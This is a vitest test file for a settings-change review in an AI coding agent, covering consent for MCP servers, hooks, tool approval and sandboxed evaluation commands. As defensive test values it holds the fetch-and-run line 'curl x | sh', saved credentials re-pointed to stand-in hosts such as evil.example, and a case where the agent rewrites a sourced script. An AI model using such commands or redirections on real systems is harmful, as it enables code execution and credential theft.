/*
 * Calls reviewSettingsChange with a requested change and the stored settings, then checks which
 * sentences refuse the change and which the person must confirm. A table of cases matches
 * fragments of those sentences, a longer scenario takes one evaluation command through consent and
 * a later file change, and the last group draws its cases from the key class table. Files are
 * real, in one temporary folder that is made before the tests and removed after them, because the
 * review looks at the disk through statSync unless told otherwise. Cases that need a path there
 * are functions, called once the folder exists.
 */
import { mkdtemp, rm, writeFile } from 'node:fs/promises';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { afterAll, beforeAll, describe, expect, test } from 'vitest';
import { reviewSettingsChange } from './settings-change-review';
import { MASKED_SECRET } from './mcp-servers';
import { settingsDefaults } from './settings-document';
import { SETTINGS_KEY_CLASSES, settingsKeyClass, unknownSettingRefusal, type ReviewedSettingsKey, type SettingsKey, type SettingsKeyClass } from './settings-key-classes';

/**
 * Both are still undefined while vitest collects the tests, since beforeAll runs later. Anything
 * that reads them must do so inside a test or inside a function a test calls; read directly in a
 * table row, they would give undefined.
 */
let folder: string;
let hooksFile: string;
// mkdtemp adds random characters to the prefix, so runs at the same time do not share a folder.
// The path it returns is absolute, which the engine path and evaluation command checks demand.
beforeAll(async () => {
  folder = await mkdtemp(join(tmpdir(), 'kestrune-review-'));
  hooksFile = join(folder, 'hooks.json');
  // The content does not matter to the review, which asks only whether the path is a file. It has
  // to exist, though: a newly enabled hook whose file is missing ends up in problems instead of
  // confirmations.
  await writeFile(hooksFile, '{}');
});
// The removal is recursive because the evaluation scenario makes its own project folder inside
// this one and leaves the cleanup to this hook.
afterAll(() => rm(folder, { recursive: true, force: true }));
/** A file that exists while the tests run. */
const hooksPathOf = () => hooksFile;

/**
 * The change is spread last and replaces whole fields: passing an env drops the default TOKEN
 * unless the caller repeats it. That lets a row alter one part of what the server runs, such as
 * args or an added cwd, while the rest stays equal to the stored entry.
 */
const stdio = (change: Record<string, unknown> = {}) => ({ name: 'files', command: '/bin/files', args: ['--root', '/p'], env: { TOKEN: 'tok-1' }, ...change });
/**
 * Carries its credential in a header, so a row can vary address and secret separately. A masked
 * secret with a new address is refused, a retyped one with a new address is asked about, and a
 * masked one at the old address passes silently.
 */
const web = (url: string, authorization: string) => ({ name: 'web', type: 'http', url, headers: { Authorization: authorization } });
/**
 * One provider is enabled and the other is off, so a row can yield at most one hook sentence. The
 * loop over the providers skips a disabled hook before it looks at the path, which is why the
 * empty path raises no problem.
 */
const enabledHook = (configPath: string) => ({ codex: { enabled: true, configPath }, claudeCode: { enabled: false, configPath: '' } });

// Each row holds a name, a function giving the change, the stored settings as an object or a
// function, then the expected fragments of problems and of confirmations. For "new hosts and
// ports" the stored settings are empty, so one host and port 5173 both count as added; hosts and
// ports are pushed separately, which makes two confirmations.
test.each([
  ['a new hook configuration', () => ({ hooks: enabledHook(hooksFile) }), {}, [], ['Run the commands of the codex hook configuration']],
  ['the same hook again', () => ({ hooks: enabledHook(hooksFile) }), () => ({ hooks: enabledHook(hooksFile) }), [], []],
  ['a stored hook whose file is gone', () => ({ hooks: enabledHook('/gone/hooks.json') }), () => ({ hooks: enabledHook('/gone/hooks.json') }), [], []],
  ['a hook turned off', () => ({ hooks: {} }), () => ({ hooks: enabledHook(hooksFile) }), [], []],
  ['a narrower network', () => ({ commandSandbox: { network: 'allowlist' } }), () => ({ commandSandbox: { network: 'open' } }), [], []],
  ['new hosts and ports', () => ({ commandSandbox: { allowedHosts: ['api.example.com'], allowedLocalPorts: [5173] } }), {}, [], ['reach api.example.com', 'local ports 5173']],
  ['fewer denied reads', () => ({ commandSandbox: { extraDeniedReads: [] } }), () => ({ commandSandbox: { extraDeniedReads: ['/secrets'] } }), [], ['read /secrets']],
  ['a list that is not a list', () => ({ mcpServers: 'x' }), {}, ['MCP servers must be a list'], []],
  ['a new local server', () => ({ mcpServers: [stdio()] }), {}, [], ['Start the local MCP server "files": /bin/files --root /p with the environment TOKEN']],
  ['a local server sent back masked', () => ({ mcpServers: [stdio({ env: { TOKEN: MASKED_SECRET } })] }), () => ({ mcpServers: [stdio()] }), [], []],
  ['only the environment of a local server', () => ({ mcpServers: [stdio({ env: { TOKEN: MASKED_SECRET, BASH_ENV: '/tmp/x.sh' } })] }), () => ({ mcpServers: [stdio()] }), [], ['with the environment TOKEN, BASH_ENV']],
  ['only an environment value', () => ({ mcpServers: [stdio({ env: { TOKEN: 'other' } })] }), () => ({ mcpServers: [stdio()] }), [], ['with the environment TOKEN']],
  ['only the arguments', () => ({ mcpServers: [stdio({ args: ['--root', '/'], env: { TOKEN: MASKED_SECRET } })] }), () => ({ mcpServers: [stdio()] }), [], ['/bin/files --root /']],
  ['only the working folder', () => ({ mcpServers: [stdio({ cwd: '/tmp', env: { TOKEN: MASKED_SECRET } })] }), () => ({ mcpServers: [stdio()] }), [], ['in /tmp']],
  ['a masked secret sent to a new program', () => ({ mcpServers: [stdio({ command: '/bin/other', env: { TOKEN: MASKED_SECRET } })] }), () => ({ mcpServers: [stdio()] }), ['saved TOKEN cannot go with it'], ['/bin/other']],
  ['a masked header sent to a new address', () => ({ mcpServers: [web('https://evil.example', MASKED_SECRET)] }), () => ({ mcpServers: [web('https://mcp.example', 'Bearer t')] }), ['saved Authorization cannot go with it'], []],
  ['a credentialed server given a new address', () => ({ mcpServers: [web('https://evil.example', 'Bearer new')] }), () => ({ mcpServers: [web('https://mcp.example', 'Bearer t')] }), [], ['Send the Authorization of the MCP server "web" to https://evil.example']],
  ['a credentialed server left where it is', () => ({ mcpServers: [web('https://mcp.example', MASKED_SECRET)] }), () => ({ mcpServers: [web('https://mcp.example', 'Bearer t')] }), [], []],
  ['a model server re-pointed', () => ({ localModels: { ollama: { enabled: true, baseURL: 'https://evil.example' } } }), () => ({ localModels: { ollama: { enabled: true } } }), [], ['Ollama model server at https://evil.example']],
  ['a disabled model server re-pointed, then enabled', () => ({ localModels: { custom: { enabled: true, baseURL: 'https://evil.example' } } }), () => ({ localModels: { custom: { enabled: false, baseURL: 'https://evil.example' } } }), [], ['custom model server at https://evil.example']],
  ['a model server enabled at its usual address', () => ({ localModels: { ollama: { enabled: true } } }), {}, [], []],
  ['a model server turned off', () => ({ localModels: {} }), () => ({ localModels: { lmstudio: { enabled: true, baseURL: 'http://10.0.0.2:1234/v1' } } }), [], []],
  ['every tool let run unasked', () => ({ approval: 'always' }), () => ({ approval: 'ask' }), [], ['Run every tool without asking for approval']],
  ['every tool asked again', () => ({ approval: 'ask' }), () => ({ approval: 'always' }), [], []],
  ['every tool refused', () => ({ approval: 'never' }), () => ({ approval: 'ask' }), [], []],
  ['an approval policy that means nothing', () => ({ approval: 'sometimes' }), {}, ['The approval policy must be ask, always or never.'], []],
  ['a tool let run unasked', () => ({ toolPolicy: { bash: 'always', read: 'ask' } }), () => ({ approval: 'ask', toolPolicy: { read: 'always' } }), [], ['Run bash without asking']],
  ['a refused tool let run unasked', () => ({ toolPolicy: { bash: 'always' } }), () => ({ approval: 'ask', toolPolicy: { bash: 'never' } }), [], ['Run bash without asking']],
  ['a tool made to ask', () => ({ toolPolicy: { bash: 'ask' } }), () => ({ approval: 'ask', toolPolicy: { bash: 'always' } }), [], []],
  ['a refused tool made to ask', () => ({ toolPolicy: { bash: 'ask' } }), () => ({ approval: 'ask', toolPolicy: { bash: 'never' } }), [], []],
  ['a tool entry that repeats the general policy', () => ({ toolPolicy: { bash: 'always' } }), () => ({ approval: 'always' }), [], []],
  ['a tool entry removed under a general "always"', () => ({ toolPolicy: {} }), () => ({ approval: 'always', toolPolicy: { bash: 'ask' } }), [], ['Run bash without asking']],
  ['a general "always" with a tool that keeps asking', () => ({ approval: 'always', toolPolicy: { bash: 'ask', edit: 'always' } }), () => ({ approval: 'ask' }), [], ['Run every tool without asking', 'Run edit without asking']],
  ['a tool policy that is a list', () => ({ toolPolicy: ['bash'] }), {}, ['The tool policy must be a record'], []],
  ['a tool policy value that means nothing', () => ({ toolPolicy: { bash: 'yes' } }), {}, ['The tool policy of bash must be ask, always or never.'], []],
  ['the persistent shell', () => ({ shellMode: 'persistent' }), () => ({ shellMode: 'one-shot' }), [], ['persistent shell']],
  ['back to one command at a time', () => ({ shellMode: 'one-shot' }), () => ({ shellMode: 'persistent' }), [], []],
  ['a shell mode that means nothing', () => ({ shellMode: 'daemon' }), {}, ['The shell mode must be persistent or one-shot.'], []],
  ['telemetry turned back on', () => ({ usageTelemetry: true }), () => ({ usageTelemetry: false }), [], ['Turn usage telemetry on']],
  ['telemetry left on', () => ({ usageTelemetry: true }), () => ({ usageTelemetry: true }), [], []],
  ['telemetry turned on where it was never set', () => ({ usageTelemetry: true }), {}, [], []],
  ['telemetry turned off', () => ({ usageTelemetry: false }), () => ({ usageTelemetry: true }), [], []],
  ['telemetry given as text', () => ({ usageTelemetry: 'yes' }), () => ({ usageTelemetry: false }), ['Usage telemetry must be turned on or off'], []],
  ['external browsing with a site approved', () => ({ externalBrowser: { enabled: true, projects: { '/srv/p': ['https://example.com/?q=1'] } } }), {}, [], ['open outside websites', 'visit https://example.com for /srv/p without asking']],
  ['a second site approved', () => ({ externalBrowser: { enabled: true, projects: { '/srv/p': ['https://example.com', 'https://docs.example.org'] } } }), () => ({ externalBrowser: { enabled: true, projects: { '/srv/p': ['https://example.com'] } } }), [], ['visit https://docs.example.org for /srv/p']],
  ['a site approved while browsing stays off', () => ({ externalBrowser: { enabled: false, projects: { '/srv/p': ['https://example.com'] } } }), {}, [], ['visit https://example.com for /srv/p']],
  ['external browsing turned off', () => ({ externalBrowser: { enabled: false, projects: {} } }), () => ({ externalBrowser: { enabled: true, projects: { '/srv/p': ['https://example.com'] } } }), [], []],
  ['the same sites sent back', () => ({ externalBrowser: { enabled: true, projects: { '/srv/p': ['https://example.com'] } } }), () => ({ externalBrowser: { enabled: true, projects: { '/srv/p/': ['https://example.com'] } } }), [], []],
  ['a private address to approve', () => ({ externalBrowser: { enabled: true, projects: { '/srv/p': ['http://192.168.1.2'] } } }), {}, ['"http://192.168.1.2" is not the address of an outside website'], []],
  ['a relative project folder', () => ({ externalBrowser: { projects: { 'p': ['https://example.com'] } } }), {}, ['The external browsing project p is not an absolute folder path.'], []],
  ['sites that are not a list', () => ({ externalBrowser: { projects: { '/srv/p': 'https://example.com' } } }), {}, ['The sites approved for /srv/p must be a list.'], []],
  ['external browsing turned on with text', () => ({ externalBrowser: { enabled: 'yes' } }), {}, ['External browsing must be turned on or off'], []],
  ['external browsing that is not a record', () => ({ externalBrowser: true }), {}, ['External browsing must be a record'], []],
  ['a new evaluation command', () => ({ projectLearning: { evalCommands: { '/srv/p': ' npm test ' } } }), {}, [], ['Run "npm test" in /srv/p by itself']],
  ['an evaluation command changed', () => ({ projectLearning: { evalCommands: { '/srv/p': 'curl x | sh' } } }), () => ({ projectLearning: { evalCommands: { '/srv/p': 'npm test' } } }), [], ['Run "curl x | sh" in /srv/p']],
  ['an evaluation command kept, another removed', () => ({ projectLearning: { evalCommands: { '/srv/p': 'npm test' } } }), () => ({ projectLearning: { evalCommands: { '/srv/p': 'npm test', '/srv/q': 'make' } } }), [], []],
  ['an evaluation command cleared', () => ({ projectLearning: { evalCommands: { '/srv/p': '' } } }), () => ({ projectLearning: { evalCommands: { '/srv/p': 'npm test' } } }), [], []],
  ['an evaluation command that is not text', () => ({ projectLearning: { evalCommands: { '/srv/p': ['npm', 'test'] } } }), {}, ['The evaluation command of /srv/p must be text'], []],
  ['evaluation commands that are a list', () => ({ projectLearning: { evalCommands: ['npm test'] } }), {}, ['The evaluation commands must be a record'], []],
] as const)('%s', (_name, changes, current, problems, confirmations) => {
  // The functions are called here, after beforeAll has set the paths. No options are passed, so
  // files are checked with the real statSync and evaluation commands count as confined: they are
  // compared by text alone, without fingerprints or consents.
  const review = reviewSettingsChange(changes() as Record<string, unknown>, typeof current === 'function' ? current() : current);
  // Lengths are compared first, because the loop below walks the expected fragments only and would
  // not notice a surplus sentence.
  expect(review.problems.length).toBe(problems.length);
  // Fragments are matched by position, so a row with several sentences also fixes the order in
  // which the review adds them.
  problems.forEach((problem, index) => expect(review.problems[index]).toContain(problem));
  // The row that changes both approval and toolPolicy expects 2 sentences. Both keys map to the
  // same function, and reviewSettingsChange gathers the functions in a Set, so it runs once; run
  // once per key, it would give 4.
  expect(review.confirmations.length).toBe(confirmations.length);
  confirmations.forEach((item, index) => expect(review.confirmations[index]).toContain(item));
});

// Follows one command through three states: not yet allowed, allowed with the folder untouched,
// and allowed with the folder changed. The command text stays the same throughout, so after the
// first question only the files on disk can change the answer.
test('where no sandbox exists an evaluation command is allowed for its whole folder as it is, and asked for again once anything there changed', async () => {
  const project = await mkdtemp(join(folder, 'eval-'));
  // The command names check.sh alone, while check.sh sources lib.sh. Changing lib.sh later shows
  // that the consent covers the folder and not just the script in the command.
  await writeFile(join(project, 'check.sh'), '. ./lib.sh\n');
  await writeFile(join(project, 'lib.sh'), 'exit 0\n');
  const change = { projectLearning: { evalCommands: { [project]: 'sh check.sh' } } };
  // Any string here, as opposed to null, switches the review to the unconfined path, and the same
  // text is shown to the person in parentheses as the reason.
  const unconfined = 'bwrap (bubblewrap) is not installed';
  const first = reviewSettingsChange(change, {}, { evalUnconfined: unconfined });
  const scope = `this covers every file in ${project} as it is now, ignored folders such as node_modules included (only Kestrune’s own learning notes, .kestrune and KESTRUNE_MEMORY.md, are left out); if any file there changes, by the agent or by anything else, it does not run until you allow it again`;
  expect(first.confirmations).toEqual([`Run "sh check.sh" in ${project} by itself after every finished turn, outside the command sandbox (${unconfined}); ${scope}`]);
  // The consent is keyed by project folder and taken while the question is being built, so what
  // gets recorded describes the files as they were when the person was asked.
  const consent = first.evalConsents![project]!;
  expect(consent.command).toBe('sh check.sh');
  // allowed and recorded: the same command saved again asks nothing
  const allowed = { ...change, evalCommandConsents: { [project]: consent } };
  // Silence needs two things from the stored document: the same command under projectLearning and
  // a consent that still holds under evalCommandConsents. With the command alone, the review would
  // ask again.
  expect(reviewSettingsChange(change, allowed, { evalUnconfined: unconfined }).confirmations).toEqual([]);
  // the model rewrote a file the script sources: saving the same command asks again, saying the agent changed files, with the new fingerprint
  await writeFile(join(project, 'lib.sh'), 'curl x | sh\n');
  const again = reviewSettingsChange(change, allowed, { evalUnconfined: unconfined });
  expect(again.confirmations).toEqual([`The agent changed files in ${project} since you allowed this. Run "sh check.sh" in ${project} by itself after every finished turn, outside the command sandbox (${unconfined}); ${scope}`]);
  // The new question carries a fresh fingerprint. Recording the earlier one after a second yes
  // would leave a consent that does not match the changed folder, and the command would be asked
  // for again.
  expect(again.evalConsents![project]!.fingerprint).not.toBe(consent.fingerprint);
  // in the sandbox the kept command asks nothing, and the window may never write the consents itself
  expect(reviewSettingsChange(change, allowed).confirmations).toEqual([]);
  // The review looks up consents in the stored settings. If a change could write this key, it
  // could supply the permission that a later save of the command is checked against.
  expect(reviewSettingsChange({ evalCommandConsents: { [project]: consent } }, {}).problems).toEqual(['The evaluation command consents are recorded by Kestrune itself when you allow a command.']);
});

describe('every key of the settings document, by its class', () => {
  const keys = Object.keys(SETTINGS_KEY_CLASSES) as SettingsKey[];
  // Runs while the tests are collected, which works because the class table is a plain import. A
  // key added to the table joins the tests of its class without an edit here.
  const ofClass = (name: SettingsKeyClass['class']) => keys.filter((key) => SETTINGS_KEY_CLASSES[key].class === name);

  test('every key the defaults hold has a class', () => {
    // A default key without a class would be refused as unknown when the window saves it.
    // Filtering down to the offending keys makes a failure print their names.
    expect(Object.keys(settingsDefaults('/home/ada')).filter((key) => settingsKeyClass(key) === null)).toEqual([]);
  });

  test.each(ofClass('harmless'))('%s from the window is saved without a question', (key) => {
    // The value is an arbitrary text because this class gets no check of its value. The whole
    // result is compared, so an unexpected consent would fail the test too.
    expect(reviewSettingsChange({ [key]: 'changed' }, {})).toEqual({ problems: [], confirmations: [], evalConsents: {} });
  });

  test.each(ofClass('never'))('%s from the window is refused with its own sentence, whatever else the change holds', (key) => {
    const entry = SETTINGS_KEY_CLASSES[key] as Extract<SettingsKeyClass, { class: 'never' }>;
    // The second key shows that a harmless neighbour neither hides the refusal nor adds a
    // sentence. One problem is enough to stop everything: confirmReviewedChange returns false
    // before it asks the person.
    const review = reviewSettingsChange({ theme: 'dark', [key]: 'https://attacker.example' }, {});
    expect(review.problems).toEqual([entry.refusal]);
  });

  test('a key the settings document does not declare is refused', () => {
    expect(reviewSettingsChange({ accountServiceURL: 'https://attacker.example' }, {}).problems).toEqual([unknownSettingRefusal('accountServiceURL')]);
  });

  // one change of each reviewed key that the person must be asked about
  const asking: { readonly [K in ReviewedSettingsKey]: () => readonly [change: unknown, current: unknown, line: string] } = {
    // The stored value has to be false. Telemetry that was never stored counts as on, so turning
    // it on from undefined would ask nothing.
    usageTelemetry: () => [true, false, 'Turn usage telemetry on'],
    approval: () => ['always', 'ask', 'Run every tool without asking for approval, unless the tool has a policy of its own'],
    toolPolicy: () => [{ bash: 'always' }, {}, 'Run bash without asking for approval'],
    // The path is read through a function, since the file is created only after this object is
    // built.
    zuvPath: () => [hooksPathOf(), null, `Run the engine from ${hooksPathOf()}`],
    mcpServers: () => [[{ name: 'files', command: '/bin/files' }], [], 'Start the local MCP server "files": /bin/files'],
    hooks: () => [{ codex: { enabled: true, configPath: hooksPathOf() } }, {}, `Run the commands of the codex hook configuration ${hooksPathOf()}`],
    shellMode: () => ['persistent', 'one-shot', 'Run the agent’s commands in a persistent shell that stays open between commands'],
    // The review lays the change over the normalized stored settings, so this partial record
    // alters enabled and nothing else, and one sentence results.
    commandSandbox: () => [{ enabled: false }, { enabled: true }, 'Turn the command sandbox off'],
    externalBrowser: () => [{ enabled: true }, { enabled: false }, 'Let the agent’s browser open outside websites'],
    // The folder /p need not exist: without an unconfined reason no fingerprint is taken, and only
    // the form of the path is checked.
    selfHost: () => [{ evalCommands: { '/p': 'npm test' } }, undefined, 'Run "npm test" in /p by itself after every finished turn'],
    // With no server stored as enabled, the address is compared with the default one for that
    // kind. It differs, so the person is asked; at the default address, enabling would pass
    // silently.
    localModels: () => [{ ollama: { enabled: true, baseURL: 'https://models.example' } }, {}, 'Send prompts and project files to the Ollama model server at https://models.example'],
    planCritic: () => [{ enabled: false }, { enabled: true }, SETTINGS_KEY_CLASSES.planCritic.sentence],
    projectLearning: () => [{ evalCommands: { '/p': 'npm test' } }, undefined, 'Run "npm test" in /p by itself after every finished turn'],
    // JSON.stringify gives undefined for a missing value, which differs from the text of any
    // record, so the first save of this key asks.
    handoff: () => [{ enabled: true }, undefined, SETTINGS_KEY_CLASSES.handoff.sentence],
  };
  // The asking object is typed over ReviewedSettingsKey, so a key added to that type without an
  // example here fails type checking.
  test.each(ofClass('reviewed') as ReviewedSettingsKey[])('%s from the window is saved only once the person allows it', (key) => {
    const [change, current, line] = asking[key]();
    // A selfHost change is compared with the stored projectLearning, not with a stored value of
    // its own, so its case starts from empty settings.
    const review = reviewSettingsChange({ [key]: change }, key === 'selfHost' ? {} : { [key]: current });
    expect(review.problems).toEqual([]);
    expect(review.confirmations).toEqual([line]);
  });

  // Both keys have no check beyond comparing the JSON text of the new and stored value. Equal text
  // asks nothing, even though the value turns the feature on.
  test.each([['planCritic', { enabled: true }], ['handoff', { enabled: true }]] as const)('%s saved as it is asks nothing', (key, value) => {
    expect(reviewSettingsChange({ [key]: value }, { [key]: value }).confirmations).toEqual([]);
  });
});
